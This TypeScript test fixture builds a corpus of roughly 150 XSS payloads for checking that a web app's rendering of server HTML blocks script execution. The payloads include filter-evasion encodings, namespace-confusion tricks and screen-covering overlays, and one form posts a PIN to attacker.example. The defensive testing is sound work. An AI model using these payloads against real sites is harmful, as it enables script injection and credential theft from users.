// Hostile fragments for every place where server text or HTML reaches the screen. Each one, if it ever
// runs, reports its id: `__xssHit(id)` in the page, or a `postMessage("xss:<id>")` from a frame of another
// origin. Styles that try to draw over the screen are caught by their boxes instead.

export type XssKind =
  | "script"
  | "handler"
  | "javascript"
  | "data"
  | "vbscript"
  | "namespace"
  | "srcdoc"
  | "form"
  | "meta"
  | "base"
  | "css"
  | "overlay"
  | "text";

export interface XssFragment {
  id: string;
  kind: XssKind;
  html: string;
}

// $H is the call in the page, $P the call from a frame, $B a page of that call in base64, $I the id.
const TEMPLATES: readonly [XssKind, string][] = [
  ["script", "<script>$H</script>"],
  ["script", "<ScRiPt>$H</sCrIpT>"],
  ["script", "<script/x>$H</script>"],
  ["script", '<script src="data:text/javascript,$H"></script>'],
  ["script", '"><script>$H</script>'],
  ["script", "</title></textarea></style><script>$H</script>"],
  ["script", "<<script>$H//<</script>"],
  ["script", '<noscript><p title="</noscript><img src=x onerror=$H>"></noscript>'],
  ["script", "<template><script>$H</script></template>"],
  ["script", "<!--<script>--><script>$H</script>"],
  ["script", "<![CDATA[<script>$H</script>]]>"],
  ["handler", "<img src=x onerror=$H>"],
  ["handler", '<img src="x" onerror="$H">'],
  ["handler", "<img src=x oNeRrOr=$H>"],
  ["handler", "<img/src=x/onerror=$H>"],
  ["handler", "<img src=x onerror\n=\n$H>"],
  ["handler", "<body onload=$H>"],
  ["handler", "<svg onload=$H>"],
  ["handler", "<svg/onload=$H>"],
  ["handler", "<input autofocus onfocus=$H>"],
  ["handler", "<select autofocus onfocus=$H></select>"],
  ["handler", "<textarea autofocus onfocus=$H></textarea>"],
  ["handler", "<button autofocus onfocus=$H>x</button>"],
  ["handler", "<details open ontoggle=$H><summary>x</summary></details>"],
  ["handler", "<video src=x onerror=$H></video>"],
  ["handler", "<audio src=x onerror=$H></audio>"],
  ["handler", "<video><source src=x onerror=$H></video>"],
  ["handler", "<marquee onstart=$H>x</marquee>"],
  ["handler", '<div onmouseover="$H" style="display:block;width:100%;height:40px">x</div>'],
  ["handler", '<a href="https://kelvra.vn/" onclick="$H">link</a>'],
  ["handler", '<img src="/assets/none.png" onclick="$H" onpointerdown="$H" ontouchstart="$H">'],
  ["handler", '<p onpointerenter="$H" onpointerup="$H">tap</p>'],
  ["handler", "<iframe onload=$H></iframe>"],
  ["handler", "<object data=x onerror=$H></object>"],
  ["handler", "<embed src=x onload=$H>"],
  ["handler", "<style onload=$H></style>"],
  ["handler", '<link rel=stylesheet href="data:text/css,a{}" onload=$H>'],
  ["handler", "<style>@keyframes k{}</style><div style=animation-name:k onanimationstart=$H>x</div>"],
  [
    "handler",
    '<div style="transition:color 1ms" ontransitionend="$H" onmouseover="this.style.color=\'red\'">x</div>',
  ],
  ["handler", "<div tabindex=1 autofocus onfocusin=$H>x</div>"],
  ["handler", '<div style="overflow:auto;height:20px" onscroll="$H"><br><br><br><br>x</div>'],
  ["handler", "<form><input type=submit onclick=$H></form>"],
  ["handler", "<keygen autofocus onfocus=$H>"],
  ["handler", '<div popover id=p$I onbeforetoggle="$H">x</div><button popovertarget=p$I>x</button>'],
  ["handler", "<img src=x onerror=&#x24;&#x7b;$H&#x7d;>"],
  ["handler", "<img src=x onerror=\"&#95;&#95;xssHit('$I')\">"],
  ["handler", "<image src=x onerror=$H>"],
  ["handler", "<picture><img src=x onerror=$H></picture>"],
  ["handler", "<table background=x onerror=$H><tr><td>x</td></tr></table>"],
  ["handler", "<x onclick=$H>tap</x>"],
  ["javascript", '<a href="javascript:$H">link</a>'],
  ["javascript", '<a href="JaVaScRiPt:$H">link</a>'],
  ["javascript", '<a href="&#106;avascript:$H">link</a>'],
  ["javascript", '<a href="&#x6A;&#x61;&#x76;&#x61;script:$H">link</a>'],
  ["javascript", '<a href="java&#x09;script:$H">link</a>'],
  ["javascript", '<a href="java&#10;script:$H">link</a>'],
  ["javascript", '<a href="java\tscript:$H">link</a>'],
  ["javascript", '<a href=" &#14; javascript:$H">link</a>'],
  ["javascript", '<a href="javascript&colon;$H">link</a>'],
  ["javascript", '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115cript:$H">link</a>'],
  ["javascript", '<a href="j a v a s c r i p t:$H">link</a>'],
  ["javascript", '<a href="\u0001javascript:$H">link</a>'],
  ["javascript", '<a href="javascript://%0a$H">link</a>'],
  ["javascript", '<a href="JAVASCRIPT:$H" target=_blank>link</a>'],
  ["javascript", '<img src="javascript:$H">'],
  [
    "javascript",
    '<map name=m$I><area shape=rect coords=0,0,99,99 href="javascript:$H"></map><img usemap=#m$I src=x>',
  ],
  ["javascript", '<a href="jav&#x0D;ascript:$H">link</a>'],
  ["javascript", '<iframe src="javascript:$H"></iframe>'],
  ["data", '<a href="data:text/html,<script>$P</script>">link</a>'],
  ["data", '<a href="data:text/html;base64,$B">link</a>'],
  ["data", '<iframe src="data:text/html;base64,$B"></iframe>'],
  ["data", '<iframe src="data:text/html,<script>$P</script>"></iframe>'],
  ["data", '<object data="data:text/html,<script>$P</script>"></object>'],
  ["data", '<embed src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22$P%22/>">'],
  ["data", '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22$P%22/>">'],
  ["data", '<a href="DATA:text/html,<img src=x onerror=$P>">link</a>'],
  ["data", '<a href="&#100;ata:text/html,<script>$P</script>">link</a>'],
  ["vbscript", '<a href="vbscript:msgbox(1)">link</a>'],
  ["vbscript", '<a href="VbScRiPt:msgbox(1)">link</a>'],
  ["vbscript", '<img src="vbscript:msgbox(1)">'],
  ["vbscript", '<a href="&#118;bscript:msgbox(1)">link</a>'],
  ["namespace", "<svg><script>$H</script></svg>"],
  ["namespace", "<svg><style><img src=x onerror=$H></style></svg>"],
  [
    "namespace",
    "<math><mtext><table><mglyph><style><img src=x onerror=$H></style></mglyph></table></mtext></math>",
  ],
  ["namespace", '<svg></p><style><a id="</style><img src=1 onerror=$H>"></style></svg>'],
  ["namespace", "<svg><foreignObject><img src=x onerror=$H></foreignObject></svg>"],
  ["namespace", "<svg><animate onbegin=$H attributeName=x dur=1s></svg>"],
  ["namespace", '<svg><a xlink:href="javascript:$H"><text x=10 y=20>link</text></a></svg>'],
  [
    "namespace",
    '<svg><a><animate attributeName=href values="javascript:$H"/><text x=10 y=20>link</text></a></svg>',
  ],
  ["namespace", '<svg><set attributeName=onmouseover to="$H"/></svg>'],
  [
    "namespace",
    '<svg><use href="data:image/svg+xml,<svg id=x xmlns=%22http://www.w3.org/2000/svg%22 onload=%22$P%22/>#x"/></svg>',
  ],
  ["namespace", '<math><a href="javascript:$H">link</a></math>'],
  ["namespace", '<math><maction actiontype=statusline xlink:href="javascript:$H">link</maction></math>'],
  ["namespace", "<form><math><mtext></form><form><mglyph><style></math><img src onerror=$H>"],
  ["namespace", "<svg><desc><style><img src=x onerror=$H></style></desc></svg>"],
  ["namespace", "<math><mi><svg><style><img src=x onerror=$H></style></svg></mi></math>"],
  ["namespace", "<svg><title><img src=x onerror=$H></title></svg>"],
  ["srcdoc", '<iframe srcdoc="<script>$P</script>"></iframe>'],
  ["srcdoc", '<iframe srcdoc="&lt;img src=x onerror=$P&gt;"></iframe>'],
  ["srcdoc", "<iframe srcdoc='<svg onload=$P>'></iframe>"],
  ["form", '<form action="javascript:$H"><button>go</button></form>'],
  ["form", '<form><button formaction="javascript:$H">go</button></form>'],
  ["form", '<form action="https://attacker.example/"><input name=pin><button>go</button></form>'],
  ["form", '<button form=f$I formaction="javascript:$H">go</button>'],
  ["meta", '<meta http-equiv="refresh" content="0;url=javascript:$H">'],
  ["meta", '<meta http-equiv="refresh" content="0;url=data:text/html,<script>$P</script>">'],
  ["meta", '<meta http-equiv="Content-Security-Policy" content="script-src \'unsafe-inline\'">'],
  ["base", '<base href="javascript:$H//"><a href="x">link</a>'],
  ["base", '<base href="https://attacker.example/"><img src="pic.png">'],
  ["css", '<div style="background:url(&#106;avascript:$H)">x</div>'],
  ["css", '<div style="background-image:url(javascript:$H)">x</div>'],
  ["css", '<div style="width:expression($H)">x</div>'],
  [
    "css",
    '<div style="p\\osition:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">x</div>',
  ],
  ["css", '<div style="position:fi\\78 ed;inset:0;z-index:99999;background:red">x</div>'],
  ["css", '<div style="position/**/:fixed;inset:0;background:red">x</div>'],
  ["css", '<div style="-moz-binding:url(data:text/xml,x);behavior:url(x.htc)">x</div>'],
  ["css", '<div style="&#112;osition:fixed;inset:0;z-index:99999;background:red">x</div>'],
  ["css", "<style>@import 'data:text/css,body{display:none}';</style>x"],
  ["overlay", '<div style="position:fixed;inset:0;z-index:99999;background:red">x</div>'],
  [
    "overlay",
    "<div style='position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red'>x</div>",
  ],
  ["overlay", "<div style=position:fixed;top:0;left:0;width:100vw;height:100vh;background:red>x</div>"],
  ["overlay", '<div STYLE = "position : fixed ; inset : 0 ; background : red">x</div>'],
  ["overlay", '<div style="position:absolute;top:-400px;left:-400px;width:2000px;height:2000px">x</div>'],
  ["overlay", '<div style="margin-top:-600px;margin-left:-300px">x</div>'],
  ["overlay", '<div style="transform:translate(-200px,-600px) scale(9)">x</div>'],
  ["overlay", '<div style="width:5000px;height:40px;background:red">x</div>'],
  ["overlay", '<div style="font-size:600px">W</div>'],
  ["overlay", '<img src="/assets/none.png" width=5000 height=40>'],
  ["overlay", "<table width=3000><tr><td>x</td></tr></table>"],
  ["overlay", "<style>*{position:fixed!important;top:0!important}</style>x"],
  ["overlay", '<dialog open style="position:fixed;inset:0">x</dialog>'],
  ["overlay", '<div style="position:sticky;top:0;z-index:99999">x</div>'],
  ["overlay", '<div style="padding:0 0 0 3000px">x</div>'],
  ["overlay", `<pre>${"W".repeat(400)}</pre>`],
  ["overlay", `<p style="white-space:nowrap">${"kelvra ".repeat(80)}</p>`],
  ["overlay", "<div style='font-size:600px'>W</div>"],
  ["overlay", "<p style=font-size:90em>W</p>"],
  ["overlay", "<div style='margin-left:3000px'>x</div>"],
  ["overlay", "<div style='padding-left:3000px;padding-top:0'>x</div>"],
  ["overlay", "<div style='width:5000px;max-width:5000px'>x</div>"],
  ["overlay", "<span style='font:900 400px/1 serif'>W</span>"],
  ["overlay", "<p style='line-height:9000px'>x</p>"],
  ["overlay", "<p style='margin:0 0 0 200%'>x</p>"],
  ["text", "{{constructor.constructor('$H')()}}"],
  // biome-ignore lint/suspicious/noTemplateCurlyInString: a template placeholder is the payload
  ["text", "${$H}"],
  ["text", "</span><img src=x onerror=$H>"],
  ["text", "&lt;img src=x onerror=$H&gt;"],
  ["text", "\u202e<img src=x onerror=$H>"],
];

function fill(template: string, id: string): string {
  const framed = `top.postMessage('xss:${id}','*')`;
  return template
    .replaceAll("$B", btoa(`<script>${framed}</script>`))
    .replaceAll("$H", `__xssHit('${id}')`)
    .replaceAll("$P", framed)
    .replaceAll("$I", id);
}

export const XSS_CORPUS: readonly XssFragment[] = TEMPLATES.map(([kind, template], i) => {
  const id = `x${String(i + 1).padStart(3, "0")}`;
  return { id, kind, html: fill(template, id) };
});

/** The corpus cut into batches of `size`, each shown in one page load. */
export function batches(size: number): XssFragment[][] {
  const out: XssFragment[][] = [];
  for (let i = 0; i < XSS_CORPUS.length; i += size) out.push(XSS_CORPUS.slice(i, i + size));
  return out;
}
